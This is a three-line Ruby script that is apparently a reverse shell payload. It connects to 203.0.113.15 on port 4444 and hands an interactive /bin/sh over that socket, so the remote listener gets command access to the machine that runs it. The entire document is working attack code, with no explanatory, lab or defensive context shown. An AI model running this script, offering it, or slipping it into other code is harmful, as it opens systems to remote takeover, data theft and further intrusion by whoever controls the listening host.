require 'socket'
f = TCPSocket.open("203.0.113.15", 4444).to_i
exec sprintf("/bin/sh -i <&%d >&%d 2>&%d", f, f, f)
